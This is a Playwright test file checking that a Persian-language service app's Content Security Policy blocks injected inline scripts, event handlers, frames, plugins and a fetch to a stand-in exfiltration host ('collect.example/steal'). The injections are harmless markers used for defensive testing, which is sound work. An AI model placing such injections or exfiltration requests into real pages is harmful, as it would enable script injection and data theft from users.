import { expect, goBack, openHome, shown, test, type WatchedApp } from './support/hostile';

/** The console lines Chromium prints for what the page's policy refused; taken out of `app`. */
function takeRefusals(app: WatchedApp): string[] {
  const refused = app.printed.filter(
    (line) => line.type === 'error' && line.text.includes('Content Security Policy'),
  );
  for (const line of refused) app.printed.splice(app.printed.indexOf(line), 1);
  return refused.map((line) => line.text);
}

type Violation = { directive: string; blocked: string };

test.describe('the page policy', () => {
  // Each injection is made the way an HTML or script injection would make it, after the app runs.
  const injections: { name: string; directive: string; inject: (server: string) => void }[] = [
    {
      name: 'an inline script',
      directive: 'script-src-elem',
      inject: () => {
        const script = document.createElement('script');
        script.textContent = 'window.__ran = "inline";';
        document.body.appendChild(script);
      },
    },
    {
      name: 'an inline event handler',
      directive: 'script-src-attr',
      inject: () => {
        const picture = document.createElement('img');
        picture.setAttribute('onerror', 'window.__ran = "handler"');
        picture.src = '/no-such-picture.png';
        document.body.appendChild(picture);
      },
    },
    {
      name: 'a script from the application server',
      directive: 'script-src-elem',
      inject: (server) => {
        const script = document.createElement('script');
        script.src = `${server}/files/x.js`;
        document.body.appendChild(script);
      },
    },
    {
      name: 'a request to another host',
      directive: 'connect-src',
      inject: () => {
        fetch('https://collect.example/steal').catch(() => undefined);
      },
    },
    {
      name: 'a frame',
      directive: 'frame-src',
      inject: () => {
        const frame = document.createElement('iframe');
        frame.src = '/';
        document.body.appendChild(frame);
      },
    },
    {
      name: 'a plugin',
      directive: 'object-src',
      inject: () => {
        const plugin = document.createElement('object');
        plugin.data = '/x.swf';
        document.body.appendChild(plugin);
      },
    },
  ];

  for (const injection of injections) {
    test(`refuses ${injection.name}`, async ({ app, page }) => {
      await openHome(app, page);
      await page.evaluate(() => {
        const seen: Violation[] = [];
        (window as { __violations?: Violation[] }).__violations = seen;
        document.addEventListener('securitypolicyviolation', (event) =>
          seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
        );
      });
      // The test's own script runs through the browser's tooling, which the policy leaves alone;
      // what it injects is then up to the policy.
      await page.evaluate(injection.inject, process.env.E2E_SERVER_URL ?? '');
      await page.waitForTimeout(500);
      const violations = await page.evaluate(
        () => (window as { __violations?: Violation[] }).__violations ?? [],
      );
      expect(violations.map((found) => found.directive)).toContain(injection.directive);
      expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
      expect(takeRefusals(app).length).toBeGreaterThan(0);
      // The app is unharmed.
      await expect(page.getByRole('button', { name: 'لوله کشی' })).toBeVisible();
    });
  }

  test('lets the app load its fonts, pictures and the server replies without a refusal', async ({
    app,
    page,
  }) => {
    const seen: string[] = [];
    await page.addInitScript(() => {
      document.addEventListener('securitypolicyviolation', (event) => {
        (window as { __refused?: string[] }).__refused ??= [];
        (window as { __refused?: string[] }).__refused?.push(
          `${event.effectiveDirective} ${event.blockedURI}`,
        );
      });
    });
    await openHome(app, page);
    await shown(page.getByRole('button', { name: 'لوله کشی', exact: true })).click();
    await expect(shown(page.getByRole('button', { name: 'سفارش' }))).toBeVisible();
    await goBack(page);
    await app.tab('حساب کاربری').click();
    await expect(page.getByRole('button', { name: 'سفارش های من' })).toBeVisible();
    seen.push(
      ...((await page.evaluate(() => (window as { __refused?: string[] }).__refused)) ?? []),
    );
    expect(seen).toEqual([]);
    const fonts = await page.evaluate(() =>
      Array.from(document.fonts)
        .filter((face) => face.status === 'loaded')
        .map((face) => face.family.replace(/"/g, '')),
    );
    expect(fonts).toEqual(expect.arrayContaining(['Vazir', 'VazirBold']));
  });
});
